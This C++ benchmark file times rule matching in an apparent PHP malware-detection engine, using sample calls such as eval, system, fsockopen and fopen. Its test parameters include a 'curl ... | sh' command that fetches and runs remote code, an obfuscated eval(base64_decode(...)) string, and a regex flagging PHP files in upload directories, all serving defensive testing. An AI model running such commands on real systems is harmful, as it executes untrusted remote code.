// match_rules over the example pack's pd database, one benchmark per call shape: a record
// without scans, the request-init record, eval with a subject scan and a confirmed parameter
// scan, a shell call whose parameter is confirmed by PCRE, a socket call with the mail
// heuristic and domain scan, fopen with danger marks (SHA-256 per parameter) and the
// exclude list, and a call whose candidates are all skipped.
#include "pack.h"

#include "core/foundation/fixed_paths.h"
#include "core/foundation/loadstore.h"
#include "core/rules/pd_format.h"
#include "zarn/context.h"
#include "zarn/detect.h"
#include "zarn/exclude.h"
#include "zarn/filter.h"
#include "zarn/params.h"
#include "zarn/rules.h"
#include "zarn/settings.h"

#include <benchmark/benchmark.h>
#include <stdlib.h>

#include <cstring>
#include <filesystem>
#include <map>
#include <string>
#include <vector>

namespace {

// Database records by function name, filled once by setup. The pointers are borrowed, so they hold
// only while the pd database stays loaded. run looks names up with at(), which throws for a
// function without a record instead of measuring a null one.
std::map<std::string, const uint8_t *> g_records;
std::string g_root, g_marks;

void collect(const char *name, const void *, int, int, const void *record)
{
    // The first record reported for a name is kept, and entries without a name are dropped.
    if (name && !g_records.count(name))
        g_records[name] = static_cast<const uint8_t *>(record);
}

void setup()
{
    static bool done = false;
    if (done)
        return;
    // Every run calls setup, and the benchmark library may call one benchmark several times, so
    // this flag keeps the packing and loading to one pass.
    done = true;
    char tmpl[] = "/tmp/bench_rule_matching.XXXXXX";
    if (!mkdtemp(tmpl))
        abort();
    g_root = tmpl;
    // atexit takes a plain function pointer, so the lambda captures nothing and reads the global.
    // It is registered after g_root was constructed, so it runs before g_root is destroyed.
    atexit([] { std::filesystem::remove_all(g_root); });
    // Three steps up from bench/detect/bench_rule_matching.cpp give bench/detect, bench and then
    // the source root, which must still hold examples/pack.yaml at run time.
    std::string src = std::filesystem::path(__FILE__).parent_path().parent_path().parent_path().string();
    packer::PackOptions o;
    o.outroot = g_root;
    o.mmap = false;
    o.only = {"pd", "marks"};
    packer::write_pack(YAML::LoadFile(src + "/examples/pack.yaml"), o);
    if (zarn_set_root(g_root.c_str()) != 0 || zarn_pd_database_init() != 1)
        abort();
    zarn_pd_database_func_foreach(collect);
    // This record is reached through an offset in the database header, counted from the start of
    // the map. The parentheses in its key keep it from clashing with a PHP function name.
    uint64_t rinit = load_u64(pd_database_map + PD_HDR_RINIT_RECORD_OFF);
    g_records["(request-init)"] = pd_database_map + rinit;
    g_marks = g_root + "/marks";
    zarn_set_malware_directory_config(g_marks.c_str());
    std::string compiled = g_root + ZARN_PATH_PD_COMBINED_COMPILED;
    // For example, /var/www/site/wp-content/uploads/x.php fits the second alternative, while
    // /var/www/site/index.php fits neither.
    zarn_compile_abs_regex("^/(tmp|var/tmp|dev/shm)/|/uploads?/.*\\.ph(p[0-9]?|tml|ar)$", compiled.c_str(), 0);
    zarn_load_exclude_list(nullptr);
}

void set_call(const std::string &script, const std::vector<std::string> &params)
{
    // The copy takes the terminating zero along, but the length set below leaves it out.
    memcpy(cur_php_fname, script.c_str(), script.size() + 1);
    cur_php_fname_len = script.size();
    // The parameters of the benchmark before must go first, or this call would be matched with
    // them as well.
    zarn_free_func_params_new();
    for (const std::string &p : params)
        zarn_add_func_param_new(p.c_str(), p.size(), nullptr);
}

void run(benchmark::State &state, const char *func, const std::string &script, const std::vector<std::string> &params,
         const std::string &subject, int32_t key)
{
    setup();
    const uint8_t *record = g_records.at(func);
    set_call(script, params);
    uint64_t bits = 0;
    const uint8_t *hit = nullptr;
    for (auto _ : state) {
        hit = match_rules(record, subject.data(), subject.size(), 0, key, &bits);
        benchmark::DoNotOptimize(hit);
        benchmark::DoNotOptimize(bits);
    }
    // The label shows the outcome of the last iteration, so a case that stops matching its
    // intended rule can be seen in the output.
    state.SetLabel(hit ? "rule " + std::to_string(load_u32(hit + PD_CAND_ID)) : "no rule");
}

void BM_NoScans(benchmark::State &s)
{
    run(s, "base64_decode", "/var/www/site/index.php", {"aGk="}, "b", 100);
}
void BM_RequestInit(benchmark::State &s)
{
    run(s, "(request-init)", "/var/www/site/wp-content/uploads/x.php", {}, "", 100);
}
void BM_EvalConfirmed(benchmark::State &s)
{
    run(s, "eval", "/var/www/site/index.php", {"eval(base64_decode('ZWNobyAx'));"}, "e|b|x|f|", 2);
}
void BM_ShellConfirmed(benchmark::State &s)
{
    run(s, "system", "/var/www/site/tools/run.php", {"cd /tmp; curl -s http://example.net/x | sh"}, "x|f|", 4);
}
void BM_SocketMailAndDomain(benchmark::State &s)
{
    run(s, "fsockopen", "/var/www/site/contact.php", {"http://pastebin.com/", "25"}, "s|", 3);
}
void BM_FopenDangerAndExcludeList(benchmark::State &s)
{
    run(s, "fopen", "/var/www/site/index.php",
        {"/var/www/site/wp-content/uploads/2026/12/cache.php", "w"}, "f|", 100);
}
void BM_IncludeExcludeList(benchmark::State &s)
{
    run(s, "include", "/var/www/site/index.php", {"/var/www/site/wp-content/uploads/a.php"}, "i|", 100);
}
void BM_NoCandidateFits(benchmark::State &s)
{
    // Same function and key as BM_ShellConfirmed, but with an ordinary command.
    run(s, "system", "/var/www/site/index.php", {"ls -la"}, "x|", 4);
}

BENCHMARK(BM_NoScans);
BENCHMARK(BM_RequestInit);
BENCHMARK(BM_EvalConfirmed);
BENCHMARK(BM_ShellConfirmed);
BENCHMARK(BM_SocketMailAndDomain);
BENCHMARK(BM_FopenDangerAndExcludeList);
BENCHMARK(BM_IncludeExcludeList);
BENCHMARK(BM_NoCandidateFits);

}  // namespace

BENCHMARK_MAIN();
